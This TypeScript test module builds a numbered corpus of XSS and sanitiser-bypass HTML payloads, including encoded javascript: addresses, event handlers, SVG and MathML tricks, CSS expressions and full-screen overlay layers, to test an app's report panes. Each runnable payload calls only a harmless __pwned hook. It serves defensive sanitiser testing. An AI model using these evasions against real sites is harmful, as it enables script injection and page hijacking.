// Hostile HTML fragments, as a client-data server that was broken into (or a
// man in the middle) might send them in a report page, the announcement page
// or a client name. Written here from the well-known classes of filter
// evasion and of sanitiser bypass; none is copied from elsewhere.
//
// Every payload that would run code calls window.__pwned(<its id>), so a run
// can tell which case got through. Payloads that try to escape their pane or
// take over the page (fixed layers, the app's own classes, <base>, <meta>,
// clobbering) carry no call: the checks look at the page instead.

export interface HostileCase {
  /** Sequential from 1; also the argument of the payload's __pwned call. */
  id: number;
  /** The class of attack. */
  klass: string;
  /**
   * Tells the case apart from the others of its klass in a failure message. It is a label for
   * people; the number in the payload's call is what links a recorded call back to its case.
   */
  name: string;
  html: string;
}

/**
 * Builds one fragment from the text of the hook call, such as __pwned(7). A builder with no
 * parameters still fits this type, and marks a case whose effect has to be looked for in the page,
 * since the hook will record nothing for it.
 */
type Payload = (call: string, id: number) => string;

/**
 * Filled by the add calls below while the module loads, so the order of those calls is the order
 * of the cases and also decides their numbers.
 */
const cases: HostileCase[] = [];
/**
 * Numbers a case from the array's length before the push: the first gets 1, and the case with id n
 * sits at index n - 1. Putting a new call in the middle therefore renumbers every case after it,
 * which matters when results of two runs are compared by id; adding at the end keeps the existing
 * numbers.
 */
function add(klass: string, name: string, payload: Payload): void {
  const id = cases.length + 1;
  // The call has no quotes, blanks or angle brackets, which is what lets the builders drop it into
  // unquoted, single-quoted and double-quoted attributes alike. It is also a bare name: code in
  // the page itself finds the hook on its own window, while code in a frame or a new window needs
  // parent or opener in front.
  cases.push({ id, klass, name, html: payload(`__pwned(${id})`, id) });
}

/**
 * Writes each character as a decimal character reference, padded with zeros to the given width: an
 * underscore is code 95 and becomes &#95;, or &#0000095; with a pad of 7. The HTML parser turns
 * these back into characters in attribute values and ordinary text, but not inside an HTML script
 * element.
 */
const dec = (s: string, pad = 0) => [...s].map((c) => `&#${String(c.codePointAt(0)).padStart(pad, '0')};`).join('');
/**
 * Without its semicolon a reference ends at the first character that is not a digit. The next
 * ampersand does that between two references, and after the last one the template must supply it,
 * so no digit may follow the result directly.
 */
const decNoSemi = (s: string) => [...s].map((c) => `&#${String(c.codePointAt(0)).padStart(7, '0')}`).join('');
/**
 * The same in hexadecimal: an underscore becomes &#x5f; with the semicolon that closes it.
 */
const hex = (s: string) => [...s].map((c) => `&#x${c.codePointAt(0)!.toString(16)};`).join('');
/**
 * Upper-case hexadecimal without the semicolon, an underscore being &#x5F. Here a letter from A to
 * F right behind the result would be read into the last number as well; the uses below put a quote
 * or a closing bracket there.
 */
const hexNoSemi = (s: string) => [...s].map((c) => `&#x${c.codePointAt(0)!.toString(16).toUpperCase()}`).join('');
/**
 * Encodes the UTF-8 bytes. The texts passed in are plain ASCII, one byte to a character, so atob
 * in the page gives back exactly the same text.
 */
const b64 = (s: string) => Buffer.from(s, 'utf8').toString('base64');
/**
 * Lists the codes that String.fromCharCode joins again, so two underscores and a p give 95,95,112.
 * It takes the first code unit of each character, which is the whole character for the ASCII calls
 * used here.
 */
const charCodes = (s: string) => [...s].map((c) => c.charCodeAt(0)).join(',');
/**
 * Writes each character as a CSS escape of one backslash and four hex digits, a u being \0075. CSS
 * reads up to six digits, so each escape needs a character after it that is no hex digit: the next
 * backslash, or the quote that ends the attribute.
 */
const cssEscape = (s: string) => [...s].map((c) => `\\${c.charCodeAt(0).toString(16).padStart(4, '0')}`).join('');
/**
 * For code that runs inside a srcdoc frame, whose own window has no need to hold the hook. Such a
 * frame shares the origin of the page around it unless it is sandboxed, so the call can reach the
 * page's window.
 */
const parentCall = (call: string) => `parent.${call}`;

// --- Script elements in many spellings ------------------------------------
add('script', 'plain script', (x) => `<script>${x}</script>`);
// HTML tag names match without regard to case, and in the next case the opening and closing tags
// do not even agree with each other. A search for the lower-case spelling alone would pass both.
add('script', 'upper case', (x) => `<SCRIPT>${x}</SCRIPT>`);
add('script', 'mixed case', (x) => `<ScRiPt>${x}</sCrIpT>`);
add('script', 'script with src data address', (x) => `<script src="data:text/javascript,${x}"></script>`);
// After a tag name a slash separates attributes just as a blank does, so src is still an attribute
// here. In the next case the slash is followed by a junk attribute, and SRC comes after it.
add('script', 'slash instead of blank', (x) => `<script/src="data:,${x}"></script>`);
add('script', 'junk attribute with slash', (x) => `<SCRIPT/XSS SRC="data:,${x}"></SCRIPT>`);
// The first bracket is followed by another bracket and so stays text; the second opens the tag.
// The script's body then ends in a comment, __pwned(7);//, which swallows the extra bracket before
// the closing tag and keeps the code valid.
add('script', 'extraneous open bracket', (x) => `<<SCRIPT>${x};//<</SCRIPT>`);
add('script', 'no closing tag', (x) => `<SCRIPT SRC="data:,${x}" ?< B >`);
// A closing bracket inside a quoted value does not end the tag. A pattern that stops at the first
// one sees a script tag with nothing but a, and misses the SRC behind it.
add('script', 'quote encapsulation a=">"', (x) => `<SCRIPT a=">" SRC="data:,${x}"></SCRIPT>`);
// By the HTML standard an equals sign in this place starts an attribute name, and the quote after
// it belongs to that name. The bracket therefore does end the tag, and the SRC part becomes script
// text; a parser that honours the quote reads it otherwise.
add('script', 'quote encapsulation =">"', (x) => `<SCRIPT =">" SRC="data:,${x}"></SCRIPT>`);
add('script', "quote encapsulation a=\">\" ''", (x) => `<SCRIPT a=">" '' SRC="data:,${x}"></SCRIPT>`);
add('script', 'quote encapsulation "a=\'>\'"', (x) => `<SCRIPT "a='>'" SRC="data:,${x}"></SCRIPT>`);
// Grave accents are no quotes in the HTML standard, so the value of a is a single accent and the
// bracket after it ends the tag. The case separates parsers that take accents as quotes from those
// that do not.
add('script', 'quote encapsulation with grave accents', (x) => `<SCRIPT a=\`>\` SRC="data:,${x}"></SCRIPT>`);
add('script', 'quote encapsulation a=">\'>"', (x) => `<SCRIPT a=">'>" SRC="data:,${x}"></SCRIPT>`);
// The first script writes the start of a tag into the stream, and the letters PT that follow it in
// the markup complete the name. The second script element exists in neither piece, so it shows up
// only when the first script runs during parsing.
add('script', 'split by document.write', (x) => `<SCRIPT>document.write("<SCRI");</SCRIPT>PT>${x}</SCRIPT>`);
// Taking out the inner opening and closing tags once joins the outer halves into a working script
// element around __pwned(16). A filter by text replacement would have to repeat until nothing
// changes.
add('script', 'nested to survive one strip', (x) => `<scr<script>ipt>${x}</scr</script>ipt>`);
// The stray closing tag matters when the fragment is put inside a title, which it would end;
// elsewhere the parser ignores it. The next case does the same for a textarea.
add('script', 'after a closing title', (x) => `</TITLE><SCRIPT>${x}</SCRIPT>`);
add('script', 'inside a closed textarea', (x) => `</textarea><script>${x}</script>`);
// The parser replaces a null in a tag name with U+FFFD, so this is an unknown element and no
// script. It becomes one if a later step drops null characters after the check was made.
add('script', 'null byte in the tag name', (x) => `<scr\u0000ipt>${x}</scr\u0000ipt>`);
add('script', 'after a null byte', (x) => `\u0000<script>${x}</script>`);
add('script', 'defer attribute', (x) => `<script defer>${x}</script>`);
add('script', 'type module', (x) => `<script type="module">${x}</script>`);
// Parsed as a whole document, the script lands in the head, outside a walk that starts at the
// body. Parsed as a fragment, the html, head and body tags vanish and their content stays.
add('script', 'in a full document', (x) => `<!doctype html><html><head><script>${x}</script></head><body>x</body></html>`);
// The name of the hook is absent from the markup: the text starts with 95,95,112 and becomes
// __pwned(24) when it runs. A search for known function names finds nothing here.
add('script', 'eval of char codes', (x) => `<script>eval(String.fromCharCode(${charCodes(x)}))</script>`);
// Elements in the SVG namespace keep their lower-case name, so tagName is script and not SCRIPT. A
// comparison with the upper-case HTML form alone would let this element through.
add('script', 'svg script', (x) => `<svg><script>${x}</script></svg>`);
add('script', 'svg script with href data address', (x) => `<svg><script href="data:,${x}"/></svg>`);
add('script', 'svg script with xlink:href', (x) => `<svg><script xlink:href="data:,${x}"></script></svg>`);
// Inside SVG a script's body is parsed as ordinary text, so the references are decoded before the
// code runs. The same body in an HTML script element would stay a row of ampersands and numbers.
add('script', 'svg script with entity-escaped body', (x) => `<svg><script>${dec(x)}</script></svg>`);
// In the MathML namespace an element called script has no script behaviour. It matters if the
// cleaned markup is written out and parsed again in a place where the name means the HTML element.
add('script', 'math script', (x) => `<math><script>${x}</script></math>`);

// --- Event handlers on pictures and the page ------------------------------
add('handler', 'img onerror', (x) => `<img src=x onerror="${x}">`);
// Unlike a script element, a handler also runs when markup is inserted through innerHTML, which
// makes this group the most direct test of a pane. Unquoted, the value ends at a blank or a
// closing bracket, and the call contains neither.
add('handler', 'img onerror unquoted', (x) => `<img src=x onerror=${x}>`);
add('handler', 'IMG ONERROR upper case', (x) => `<IMG SRC=x ONERROR="${x}">`);
add('handler', 'img onError mixed case', (x) => `<img src=x onError="${x}">`);
add('handler', 'img slashes as separators', (x) => `<img/src="x"/onerror=${x}>`);
add('handler', 'img onerror with blank before =', (x) => `<img src=x onerror ="${x}">`);
// With no bracket of its own, the tag runs on to the next one in whatever markup follows the
// fragment. The two slashes make a JavaScript comment of anything that gets drawn into the value
// behind __pwned(36).
add('handler', 'img onerror unterminated tag', (x) => `<img src=x onerror=${x}//`);
// By the standard the accents are part of the value, so the handler is a template literal that
// yields text and calls nothing. An engine that takes them as quotes would make the call.
add('handler', 'img onerror in grave accents', (x) => `<img src=x onerror=\`${x}\`>`);
add('handler', 'img onerror decimal entities', (x) => `<img src=x onerror="${dec(x)}">`);
// References in an attribute are decoded before the handler is compiled, so all the entity forms
// around here end up as the plain call. Checking the raw text is not the same as checking the
// parsed attribute.
add('handler', 'img onerror padded decimal without semicolons', (x) => `<img src=x onerror="${decNoSemi(x)}">`);
add('handler', 'img onerror hex entities', (x) => `<img src=x onerror="${hex(x)}">`);
add('handler', 'img onerror hex without semicolons', (x) => `<img src=x onerror="${hexNoSemi(x)}">`);
add('handler', 'img onerror through atob', (x) => `<img src=x onerror="eval(atob('${b64(x)}'))">`);
add('handler', 'img onerror through char codes', (x) => `<img src=x onerror="eval(String.fromCharCode(${charCodes(x)}))">`);
// U+2028 ends a line in JavaScript and may stand before a statement, so the call behind it still
// runs, while a pattern that expects code right after the quote fails to match.
add('handler', 'img onerror with a line separator', (x) => `<img src=x onerror="\u2028${x}">`);
add('handler', 'img onload of a real picture', (x) => `<img src="img/logo.jpg" onload="${x}">`);
add('handler', 'img onmouseover on default src', (x) => `<IMG SRC=# onmouseover="${x}">`);
// The parser skips the blank after the equals sign, so the whole of onmouseover="__pwned(47)"
// becomes the value of SRC and no handler arises. An engine that takes the value as empty sees a
// handler instead.
add('handler', 'img onmouseover with empty src', (x) => `<IMG SRC= onmouseover="${x}">`);
add('handler', 'img onmouseover without src', (x) => `<IMG onmouseover="${x}">`);
add('handler', 'img src / onerror', (x) => `<IMG SRC=/ onerror="${x}"></img>`);
add('handler', 'img src x:x', (x) => `<img src=x:x onerror=${x}>`);
add('handler', 'malformed img with script after', (x) => `<IMG """><SCRIPT>${x}</SCRIPT>">`);
// A fragment parser drops a body tag along with its attributes. When a whole document is parsed, a
// second body tag hands its missing attributes to the existing body, and with them the handler.
add('handler', 'body onload', (x) => `<BODY ONLOAD=${x}>`);
add('handler', 'body onpageshow', (x) => `<body onpageshow="${x}">`);
// The slash within the odd characters ends an attribute name, so a standard parser finds two
// attributes here, neither of them called onload. The case is for parsers that throw such
// characters away.
add('handler', 'body with odd characters before =', (x) => `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=${x}>`);
add('handler', 'svg onload', (x) => `<svg onload="${x}"></svg>`);
add('handler', 'svg/onload', (x) => `<svg/onload=${x}>`);
// Animation events need neither a pointer nor a failed load: onbegin fires when the timeline
// starts the element. The set and discard cases below rest on the same event.
add('handler', 'svg animate onbegin', (x) => `<svg><animate onbegin="${x}" attributeName="x" dur="1s"/></svg>`);
add('handler', 'svg set onbegin', (x) => `<svg><set onbegin="${x}" attributeName="x" to="1"/></svg>`);
add('handler', 'svg image onerror', (x) => `<svg><image href="x" onerror="${x}"/></svg>`);
add('handler', 'svg discard onbegin', (x) => `<svg><discard onbegin="${x}"/></svg>`);
add('handler', 'svg foreignObject img onerror', (x) => `<svg><foreignObject><img src=x onerror="${x}"></foreignObject></svg>`);
// The markup has no attribute whose name starts with on: the handler's name and its code are
// ordinary values of attributeName and to. A check of attribute names alone does not see it.
add('handler', 'svg set turns an attribute into a handler', (x) => `<svg><rect width="100" height="100"><set attributeName="onmouseover" to="${x}"/></rect></svg>`);
add('handler', 'math with onmouseover', (x) => `<math onmouseover="${x}"><mi>x</mi></math>`);
add('handler', 'details ontoggle', (x) => `<details open ontoggle="${x}"><summary>x</summary></details>`);
add('handler', 'video source onerror', (x) => `<video><source onerror="${x}"></video>`);
add('handler', 'audio onerror', (x) => `<audio src=x onerror="${x}"></audio>`);
add('handler', 'video poster javascript', (x) => `<video poster="javascript:${x}"></video>`);
add('handler', 'picture source srcset onerror', (x) => `<picture><source srcset="x" onerror="${x}"><img src=x></picture>`);
add('handler', 'marquee onstart', (x) => `<marquee onstart="${x}">x</marquee>`);
// Autofocus moves the focus without any act of the user, so the handler can fire on insertion. Two
// cases on, a second autofocus field is there to take the focus away from the first and set off
// its blur.
add('handler', 'input autofocus onfocus', (x) => `<input autofocus onfocus="${x}">`);
add('handler', 'select autofocus onfocus', (x) => `<select autofocus onfocus="${x}"></select>`);
add('handler', 'textarea autofocus onfocus', (x) => `<textarea autofocus onfocus="${x}"></textarea>`);
add('handler', 'input onblur racing autofocus', (x) => `<input onblur="${x}" autofocus><input autofocus>`);
// The event needs keyframes called aparece to exist in the page's styles, as the fragment brings
// none of its own. It shows why a style that merely names an animation is not neutral.
add('handler', 'div onanimationstart with the app keyframes', (x) => `<div style="animation:aparece 1s" onanimationstart="${x}">x</div>`);
add('handler', 'div ontransitionend', (x) => `<div style="transition:color 1ms" ontransitionend="${x}">x</div>`);
// This case and several after it wait for a pointer, a drag or a scroll. Without such input the
// hook stays silent even if the attribute survived, so silence alone does not prove that it was
// removed.
add('handler', 'div onpointerdown', (x) => `<div onpointerdown="${x}">x</div>`);
add('handler', 'div onclick', (x) => `<div onclick="${x}">x</div>`);
add('handler', 'div onfocusin with tabindex', (x) => `<div tabindex="1" onfocusin="${x}">x</div>`);
add('handler', 'div draggable ondragstart', (x) => `<div draggable="true" ondragstart="${x}">x</div>`);
add('handler', 'div onwheel and onscroll', (x) => `<div style="overflow:auto;height:20px" onscroll="${x}" onwheel="${x}"><p>a</p><p>b</p></div>`);
add('handler', 'a onmouseover quoted', (x) => `<a onmouseover="${x}">link</a>`);
add('handler', 'a onmouseover unquoted', (x) => `<a onmouseover=${x}>link</a>`);
add('handler', 'object onerror', (x) => `<object data="x" onerror="${x}"></object>`);
add('handler', 'style onload', (x) => `<style onload="${x}"></style>`);
add('handler', 'link preload onload', (x) => `<link rel="preload" href="img/logo.jpg" as="image" onload="${x}">`);
// A frame without an address still loads an empty document and fires load. The handler belongs to
// the element in the outer page, so the bare call finds the hook without parent.
add('handler', 'iframe onload', (x) => `<iframe onload="${x}"></iframe>`);
add('handler', 'iframe onmouseover', (x) => `<IFRAME SRC=# onmouseover="${x}"></IFRAME>`);
// Neither this name nor the hyphenated one below is a known HTML element. A list of forbidden
// names cannot foresee them; a list of permitted names can refuse them unseen.
add('handler', 'unknown element with handler', (x) => `<xss onmouseover="${x}" style="display:block">x</xss>`);
add('handler', 'custom element with handler', (x) => `<x-card onclick="${x}">x</x-card>`);
// U+000B does not count as white space in HTML, so it becomes part of the attribute's name, which
// is then not onerror. In the next case a null is replaced by U+FFFD with the same result, until
// something strips the character.
add('handler', 'handler with a vertical tab in its name', (x) => `<img src=x onerror\u000b="${x}">`);
add('handler', 'handler with a null byte in its name', (x) => `<img src=x one\u0000rror="${x}">`);
add('handler', 'table onmouseover', (x) => `<table onmouseover="${x}"><tr><td>x</td></tr></table>`);
add('handler', 'td background with handler', (x) => `<table><tr><td onclick="${x}">x</td></tr></table>`);
// The value comes out as &{__pwned(94)}, a form of script entity that an old browser evaluated.
// The HTML standard gives it no meaning and leaves it as text.
add('handler', 'br with size script entity', (x) => `<BR SIZE="&{${x}}">`);

// --- Script addresses in href, src, action, formaction and friends ---------
add('address', 'img src javascript', (x) => `<IMG SRC="javascript:${x};">`);
// Current browsers do not run a javascript address as a picture, so the picture cases here are for
// old engines and for checks that look at addresses whatever the element.
add('address', 'img src javascript unquoted', (x) => `<IMG SRC=javascript:${x}>`);
add('address', 'img src javascript mixed case', (x) => `<IMG SRC=JaVaScRiPt:${x}>`);
add('address', 'img src in grave accents', (x) => `<IMG SRC=\`javascript:${x}\`>`);
add('address', 'img src decimal entities', (x) => `<IMG SRC=${dec('javascript:' + x)}>`);
add('address', 'img src padded decimal without semicolons', (x) => `<IMG SRC=${decNoSemi('javascript:' + x)}>`);
add('address', 'img src hex without semicolons', (x) => `<IMG SRC=${hexNoSemi('javascript:' + x)}>`);
// The URL parser removes tabs and line breaks anywhere in an address, so jav, tab, ascript is read
// as javascript. The three cases below reach the same address through references, which the HTML
// parser decodes first; a check has to compare after both steps.
add('address', 'img src embedded tab', (x) => `<IMG SRC="jav\tascript:${x};">`);
add('address', 'img src encoded tab', (x) => `<IMG SRC="jav&#x09;ascript:${x};">`);
add('address', 'img src encoded newline', (x) => `<IMG SRC="jav&#x0A;ascript:${x};">`);
add('address', 'img src encoded carriage return', (x) => `<IMG SRC="jav&#x0D;ascript:${x};">`);
add('address', 'img src null byte', (x) => `<IMG SRC=java\u0000script:${x}>`);
// The URL parser also strips blanks and control characters from the start of an address, here two
// blanks, the character 14 and more blanks. What is left begins with javascript.
add('address', 'img src blanks and control character before', (x) => `<IMG SRC=" &#14;  javascript:${x};">`);
add('address', 'img dynsrc', (x) => `<IMG DYNSRC="javascript:${x}">`);
add('address', 'img lowsrc', (x) => `<IMG LOWSRC="javascript:${x}">`);
// The script language here is not JavaScript, so the payload cannot call the hook; whether the
// address survived has to be read from the resulting markup.
add('address', 'img vbscript', () => `<IMG SRC='vbscript:msgbox("XSS")'>`);
add('address', 'input type image', (x) => `<INPUT TYPE="IMAGE" SRC="javascript:${x};">`);
add('address', 'body background', (x) => `<BODY BACKGROUND="javascript:${x}">`);
add('address', 'table background', (x) => `<TABLE BACKGROUND="javascript:${x}"><tr><td>x</td></tr></TABLE>`);
add('address', 'td background', (x) => `<TABLE><TR><TD BACKGROUND="javascript:${x}">x</TD></TR></TABLE>`);
add('address', 'a href javascript', (x) => `<a href="javascript:${x}">ver</a>`);
add('address', 'a href JaVaScRiPt', (x) => `<a href="JaVaScRiPt:${x}">ver</a>`);
add('address', 'a href with leading blanks', (x) => `<a href="   javascript:${x}">ver</a>`);
add('address', 'a href with leading control character', (x) => `<a href="\u0001javascript:${x}">ver</a>`);
add('address', 'a href with entity j', (x) => `<a href="&#x6a;avascript:${x}">ver</a>`);
// Named references are decoded like numbered ones, so &colon; supplies the colon that makes this
// an address with a scheme. The two cases below add a tab and a line break by name, which the URL
// parser then removes.
add('address', 'a href with &colon;', (x) => `<a href="javascript&colon;${x}">ver</a>`);
add('address', 'a href with &Tab;', (x) => `<a href="javas&Tab;cript:${x}">ver</a>`);
add('address', 'a href with &NewLine;', (x) => `<a href="java&NewLine;script:${x}">ver</a>`);
add('address', 'a href fully entity-encoded', (x) => `<a href="${dec('javascript:' + x)}">ver</a>`);
add('address', 'a href vbscript', () => `<a href="vbscript:msgbox(1)">ver</a>`);
add('address', 'a href livescript', (x) => `<a href="livescript:${x}">ver</a>`);
// A document opened from a link has a window of its own, and opener is its way back to the window
// with the hook. The next case carries the same document in base64, where neither the tag nor the
// call can be read in the text.
add('address', 'a href data html', (x) => `<a href="data:text/html,<script>opener.${x}</script>">ver</a>`);
add('address', 'a href data html base64', (x) => `<a href="data:text/html;base64,${b64(`<script>opener.${x}</script>`)}">ver</a>`);
add('address', 'a href covering the pane with a link', (x) => `<a href="javascript:${x}" style="display:block;position:fixed;inset:0;z-index:2147483647">x</a>`);
// The area works only while the map's name m and the picture's usemap of #m both survive, so
// removing names or usemap also disarms it, apart from any check of the address.
add('address', 'area href javascript', (x) => `<map name="m"><area shape="rect" coords="0,0,100,100" href="javascript:${x}"></map><img src="img/logo.jpg" usemap="#m">`);
add('address', 'form action javascript', (x) => `<form action="javascript:${x}"><input type="submit" value="ok"></form>`);
// A formaction on the button takes the place of the form's own action when that button submits.
// Checking the action attribute alone leaves this address, and the one on the input below, in
// place.
add('address', 'button formaction javascript', (x) => `<form><button formaction="javascript:${x}">ok</button></form>`);
add('address', 'input formaction javascript', (x) => `<input type="submit" formaction="javascript:${x}" value="ok">`);
add('address', 'isindex action', (x) => `<isindex action="javascript:${x}" type="image">`);
add('address', 'iframe src javascript', (x) => `<IFRAME SRC="javascript:parent.${x};"></IFRAME>`);
add('address', 'frameset frame src javascript', (x) => `<FRAMESET><FRAME SRC="javascript:parent.${x};"></FRAMESET>`);
add('address', 'iframe src data html', (x) => `<iframe src="data:text/html,<script>parent.${x}</script>"></iframe>`);
add('address', 'object data javascript', (x) => `<object data="javascript:parent.${x}"></object>`);
add('address', 'object data html', (x) => `<object type="text/html" data="data:text/html,<script>parent.${x}</script>"></object>`);
add('address', 'object scriptlet', () => `<OBJECT TYPE="text/x-scriptlet" DATA="data:,x"></OBJECT>`);
add('address', 'embed svg base64', (x) => `<EMBED SRC="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="parent.${x}"/>`)}" type="image/svg+xml">`);
add('address', 'embed src javascript', (x) => `<embed src="javascript:parent.${x}">`);
add('address', 'svg a xlink:href', (x) => `<svg><a xlink:href="javascript:${x}"><text x="20" y="20">ver</text></a></svg>`);
add('address', 'svg a href', (x) => `<svg><a href="javascript:${x}"><circle r="40"/></a></svg>`);
// The link has no href in the markup: the animation writes it from values once it runs. A check of
// link addresses passes an empty link and has to look at animation elements too.
add('address', 'svg animate swaps href', (x) => `<svg><a><animate attributeName="href" values="javascript:${x}"/><text x="20" y="20">ver</text></a></svg>`);
// Double quotes hold the address, single quotes the attributes inside it, and the #x at the end
// picks the inner element by its id. A rewrite that changes one kind of quote into the other would
// break the payload for the wrong reason.
add('address', 'svg use data address', (x) => `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${x}'/></svg>#x"/></svg>`);
add('address', 'math href', (x) => `<math href="javascript:${x}"><mi>ver</mi></math>`);
add('address', 'math maction xlink:href', (x) => `<math><maction actiontype="statusline" xlink:href="javascript:${x}">ver</maction></math>`);
// An SVG shown through an img element runs no scripts, so the nested onload stays inert there. The
// same address in an object or a frame would be a live document.
add('address', 'img src svg with onload', (x) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${x}'/>">`);
add('address', 'blockquote cite javascript', (x) => `<blockquote cite="javascript:${x}">x</blockquote>`);
add('address', 'a ping', (x) => `<a href="https://www.example.test/" ping="javascript:${x}">x</a>`);

// --- Styles that would run code (old engines) or restyle the app ------------
add('style', 'list-style-image javascript', (x) => `<STYLE>li {list-style-image: url("javascript:${x}");}</STYLE><UL><LI>XSS</LI></UL>`);
add('style', 'link stylesheet javascript', (x) => `<LINK REL="stylesheet" HREF="javascript:${x};">`);
// %23, %7B and %7D stand for the hash and the two braces. The hash has to be encoded, since a bare
// one would begin the address's fragment and cut the style sheet off before its first rule.
add('style', 'link stylesheet data', () => `<link rel="stylesheet" href="data:text/css,%23backBoton%7Bdisplay:none!important%7D">`);
add('style', '@import javascript', (x) => `<STYLE>@import'javascript:${x}';</STYLE>`);
add('style', '@import broken up by escapes', (x) => `<STYLE>@im\\port'\\ja\\vasc\\ript:${x}';</STYLE>`);
add('style', 'meta Link header stylesheet', () => `<META HTTP-EQUIV="Link" Content="<data:text/css,body{display:none}>; REL=stylesheet">`);
// Standard CSS ends a word at a comment, so this is no expression. The engine that knew
// expressions joined the two halves, which a search for the whole word misses.
add('style', 'expression broken by a comment', (x) => `<IMG STYLE="xss:expr/*XSS*/ession(${x})">`);
add('style', 'expression on an unknown element', (x) => `<XSS STYLE="xss:expression(${x})">`);
add('style', 'behavior url', () => `<XSS STYLE="behavior: url(xss.htc);">`);
add('style', '-moz-binding', () => `<div style="-moz-binding:url(data:text/xml,x#xss)">x</div>`);
add('style', 'background-image javascript', (x) => `<DIV STYLE="background-image: url(javascript:${x})">x</DIV>`);
// In standard CSS an escaped bracket is part of a name and opens no function, so this value is
// invalid. An engine that resolves the escapes before it looks for url( would see the address.
add('style', 'background-image with css escapes', (x) => `<DIV STYLE="background-image:${cssEscape('url(javascript:' + x + ')')}">x</DIV>`);
add('style', 'background-image with control character', (x) => `<DIV STYLE="background-image: url(&#1;javascript:${x})">x</DIV>`);
add('style', 'width expression', (x) => `<DIV STYLE="width: expression(${x});">x</DIV>`);
// A style element applies to the whole document wherever it stands, so a rule inside a pane
// reaches the app's own controls. These cases show in what is displayed, not in a call.
add('style', 'style element hides the back button', () => `<style>#backBoton,#pdf{display:none!important}</style>`);
add('style', 'style element hides everything', () => `<style>*{visibility:hidden!important}</style>`);
add('style', 'style element covers the screen', () => `<style>#datos,#anuncio{position:fixed!important;inset:0!important;z-index:2147483647!important}</style>`);
// A style element in SVG is a real style sheet for the whole page, though its namespace is not
// HTML. Its MathML neighbour below has no such effect until it is parsed again as HTML.
add('style', 'style element in svg', () => `<svg><style>#backBoton{display:none}</style></svg>`);
add('style', 'style element in math', () => `<math><style>#backBoton{display:none}</style></math>`);
add('style', 'style element with body selector', () => `<style>body{transform:translateX(-100vw)}</style>`);

// --- Layers that try to escape the pane or cover the back button ----------
const cover = 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00';
// The shared style fixes the box to the viewport and gives it 2147483647, the largest signed
// 32-bit integer, as its z-index, so no sibling in the same stacking context can be set above it.
// Containment by the pane is a different matter, as it can hold a box whatever its index.
add('escape', 'fixed div over the whole screen', () => `<div style="${cover}">x</div>`);
add('escape', 'fixed with inset 0', () => `<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">x</div>`);
add('escape', 'fixed box over the back button', () => `<div style="position:fixed;right:0;bottom:0;width:25vw;height:25vh;z-index:2147483647;background:#c00">x</div>`);
add('escape', 'fake back button', () => `<img src="img/back.png" style="position:fixed;right:2vw;bottom:2vh;width:10vw;z-index:2147483647">`);
add('escape', 'fixed whiteout larger than the screen', () => `<div style="position:fixed;top:-10px;left:-10px;width:200vw;height:200vh;background:#fff;z-index:99999"></div>`);
// An important declaration in a style attribute beats an ordinary rule in a style sheet, so a rule
// that resets position inside the pane holds here only if it is important too.
add('escape', 'fixed !important', () => `<div style="position:fixed !important;top:0 !important;left:0 !important;width:100vw;height:100vh;z-index:2147483647 !important;background:#c00">x</div>`);
add('escape', 'fixed with upper-case property', () => `<div style="POSITION:FIXED;TOP:0;LEFT:0;WIDTH:100VW;HEIGHT:100VH;Z-INDEX:2147483647;BACKGROUND:#c00">x</div>`);
// The page receives fi\78 ed, where 78 is the hex code of x and the blank ends the escape and
// vanishes, which leaves fixed. The blank is needed: e and d are hex digits and would otherwise be
// read into the number.
add('escape', 'fixed with escaped property', () => `<div style="position:fi\\78 ed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00">x</div>`);
add('escape', 'fixed with a comment inside', () => `<div style="position:/**/fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00">x</div>`);
add('escape', 'absolute to the top left', () => `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#c00">x</div>`);
add('escape', 'absolute with negative offsets', () => `<div style="position:absolute;top:-50vh;left:-50vw;width:300vw;height:300vh;background:#c00">x</div>`);
// The box is 60vw wide and moved 60vw to the left, so it lies wholly to the left of its place in
// the flow. No fixed or absolute position is involved, so banning those two values does not stop
// it.
add('escape', 'relative shift to the left', () => `<div style="position:relative;left:-60vw;width:60vw;height:50vh;background:#c00">x</div>`);
add('escape', 'negative margins', () => `<div style="margin:-100vh 0 0 -100vw;width:300vw;height:300vh;background:#c00">x</div>`);
// A transform moves the painted box without changing the layout: 50 pixels square becomes 300 at a
// scale of 6, shifted up and to the left.
add('escape', 'transform out and up', () => `<div style="transform:translate(-80vw,-80vh) scale(6);background:#c00;width:50px;height:50px">x</div>`);
// Outlines and shadows are painted outside the box and add nothing to its size. Measuring the
// element finds a modest rectangle, so the check has to be whether the pane clips what is painted.
add('escape', 'huge outline', () => `<div style="outline:200vw solid #c00">x</div>`);
add('escape', 'huge box-shadow', () => `<div style="box-shadow:0 0 0 200vw #c00">x</div>`);
add('escape', 'huge border', () => `<div style="border:100vw solid #c00;margin-left:-100vw">x</div>`);
add('escape', 'float with negative margin', () => `<div style="float:left;margin-left:-100vw;width:200vw;height:100vh;background:#c00">x</div>`);
add('escape', 'sticky to the top', () => `<div style="position:sticky;top:-100vh;height:300vh;background:#c00">x</div>`);
// With a margin of -5000 pixels the picture starts far to the left of the pane and still reaches
// 15000 to the right, using nothing but size attributes and a margin.
add('escape', 'picture far wider than the screen', () => `<img src="img/logo.jpg" width="20000" height="20000" style="margin-left:-5000px">`);
add('escape', 'table wider than the screen', () => `<table style="position:absolute;left:-50vw;width:300vw;background:#c00"><tr><td>x</td></tr></table>`);
// The full-screen look comes from class names, with just a background in the style attribute.
// Filtering styles leaves it intact if the page's own rules for those classes apply inside the
// pane.
add('escape', 'the app class of a full-screen panel', () => `<div class="layer panel" style="background:#c00">x</div>`);
add('escape', 'the app class of a floating button', () => `<div class="layer flotante" style="background:#c00;width:30vw;height:30vh;right:0;bottom:0">x</div>`);
add('escape', 'the app class of the menu fade', () => `<div class="layer panel fade-in" style="z-index:99999;background:#c00">x</div>`);
add('escape', 'fixed with will-change', () => `<div style="will-change:transform;position:fixed;inset:0;z-index:2147483647;background:#c00">x</div>`);
// A transformed element becomes the reference box for fixed descendants, so the inner box follows
// the wrapper's shift of 70vw to the left instead of sitting at the viewport's corner.
